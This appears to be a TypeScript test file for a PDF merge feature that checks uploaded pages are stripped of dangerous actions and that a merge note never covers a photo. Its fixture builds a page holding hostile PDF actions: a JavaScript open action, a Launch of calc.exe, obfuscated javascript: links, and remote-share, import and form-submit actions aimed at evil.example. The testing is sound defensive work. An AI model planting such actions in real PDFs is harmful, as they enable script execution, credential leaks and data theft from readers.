import { PDFDict, PDFDocument, PDFHexString, PDFName, PDFString } from "pdf-lib";
import { signaturePng } from "../seeds/signatureImage.ts";
import { readPdf } from "../testing/pdfText.ts";
import type { Box } from "./layout.ts";
import { appendPdf } from "./merge.ts";
import { readSurface } from "./placement.ts";

/** A page whose triggers and links hold each kind of action, safe ones among them. */
async function activePage(): Promise<Uint8Array> {
  const pdf = await PDFDocument.create();
  const page = pdf.addPage([595, 842]);
  const { context } = pdf;
  const link = (action: Record<string, string | PDFString | object>) =>
    context.register(
      context.obj({ Type: "Annot", Subtype: "Link", Rect: [0, 0, 10, 10], A: context.obj(action as never) }),
    );
  page.node.set(
    PDFName.of("AA"),
    context.obj({
      O: { S: "JavaScript", JS: PDFString.of("app.alert(1)") },
      C: { S: "Named", N: "NextPage" },
    }),
  );
  page.node.set(
    PDFName.of("Annots"),
    context.obj([
      link({ S: "Launch", F: PDFString.of("calc.exe") }),
      link({ S: "URI", URI: PDFString.of("https://garage-velmora.fr/") }),
      link({ S: "URI", URI: PDFString.of(" JavaScript:alert(1)") }),
      link({ S: "URI", URI: PDFHexString.fromText("javascript:alert(2)") }),
      link({ S: "URI", URI: PDFString.of("java\tscript:alert(3)") }),
      link({ S: "URI", URI: PDFString.of("\u0001jav\u0000ascript\n:alert(4)") }),
      link({ S: "GoToR", F: PDFString.of("\\\\evil.example\\share\\x.pdf"), D: [0, "Fit"] }),
      link({ S: "ImportData", F: PDFString.of("https://evil.example/data.fdf") }),
      link({
        S: "Named",
        N: "FirstPage",
        Next: [{ S: "SubmitForm", F: PDFString.of("https://evil.example") }],
      }),
      context.register(
        context.obj({
          Type: "Annot",
          Subtype: "Widget",
          Rect: [0, 0, 10, 10],
          A: { S: "SubmitForm", F: PDFString.of("https://evil.example") },
          AA: { K: { S: "JavaScript", JS: PDFString.of("event.rc = false") } },
        }),
      ),
    ]),
  );
  return pdf.save();
}

/** The `S` of every action the document holds, and the text of its URIs. */
async function actionsOf(bytes: Uint8Array): Promise<{ kinds: string[]; uris: string[]; scripts: number }> {
  const pdf = await PDFDocument.load(bytes);
  const kinds: string[] = [];
  const uris: string[] = [];
  let scripts = 0;
  const visit = (dict: PDFDict) => {
    const kind = dict.get(PDFName.of("S"));
    if (kind instanceof PDFName) kinds.push(kind.decodeText());
    const uri = dict.get(PDFName.of("URI"));
    if (uri instanceof PDFString || uri instanceof PDFHexString) uris.push(uri.decodeText());
    if (dict.has(PDFName.of("JS"))) scripts++;
    for (const [, value] of dict.entries()) if (value instanceof PDFDict) visit(value);
  };
  for (const [, object] of pdf.context.enumerateIndirectObjects())
    if (object instanceof PDFDict) visit(object);
  return { kinds: kinds.sort(), uris, scripts };
}

const MERGE = { at: new Date(), mergedIntoSha256: "c".repeat(64), code: "ABCD-EFGH", atReturn: false };
const CAPS = { maxBytes: 2 ** 30, maxPages: 1000 };

describe("appending uploaded pages", () => {
  it("strips script, launch, submit, remote and import actions, however a script address is written, and keeps the others", async () => {
    const base = await PDFDocument.create();
    base.addPage([595, 842]);
    const upload = await activePage();
    expect((await actionsOf(upload)).kinds).toEqual(
      expect.arrayContaining(["GoToR", "ImportData", "JavaScript", "Launch", "SubmitForm"]),
    );

    const merged = await (await appendPdf(await base.save(), upload, MERGE, CAPS)).pdf.save();
    expect((await PDFDocument.load(merged)).getPageCount()).toBe(2);
    expect(await actionsOf(merged)).toEqual({
      kinds: ["Named", "Named", "URI"],
      uris: ["https://garage-velmora.fr/"],
      scripts: 0,
    });
  });
});

/** One page of photo: the image over the given box of an A4 page. */
async function photoPage(box: { x: number; y: number; width: number; height: number }): Promise<Uint8Array> {
  const pdf = await PDFDocument.create();
  const image = await pdf.embedPng(signaturePng());
  pdf.addPage([595, 842]).drawImage(image, box);
  return pdf.save();
}

const overlap = (a: Box, b: Box) =>
  a.x < b.x + b.width && b.x < a.x + a.width && a.y < b.y + b.height && b.y < a.y + a.height;

describe("the merge's note", () => {
  it.each([
    ["a photo within the page's margins", { x: 57, y: 240, width: 481, height: 361 }, 842],
    ["a photo over the whole page", { x: 0, y: 0, width: 595, height: 842 }, undefined],
  ])("never covers %s", async (_case, photo, height) => {
    const base = await PDFDocument.create();
    base.addPage([595, 842]);
    const upload = await photoPage(photo);
    const merged = await (await appendPdf(await base.save(), upload, MERGE, CAPS)).pdf.save();
    const before = new Set((await readSurface(upload, 0)).drawn.map((box) => JSON.stringify(box)));
    const surface = await readSurface(merged, 1);
    const note = surface.drawn.filter((box) => !before.has(JSON.stringify(box)));
    expect(note.length).toBe(3);
    for (const line of note) expect(overlap(line, photo)).toBe(false);
    const [, y0, , y1] = surface.view;
    for (const line of note) expect(line.y).toBeGreaterThanOrEqual(y0);
    if (height !== undefined) expect(y1 - y0).toBe(height);
    else expect(y1 - y0).toBeGreaterThan(842);
    expect((await readPdf(merged)).pages).toBe(2);
  });
});
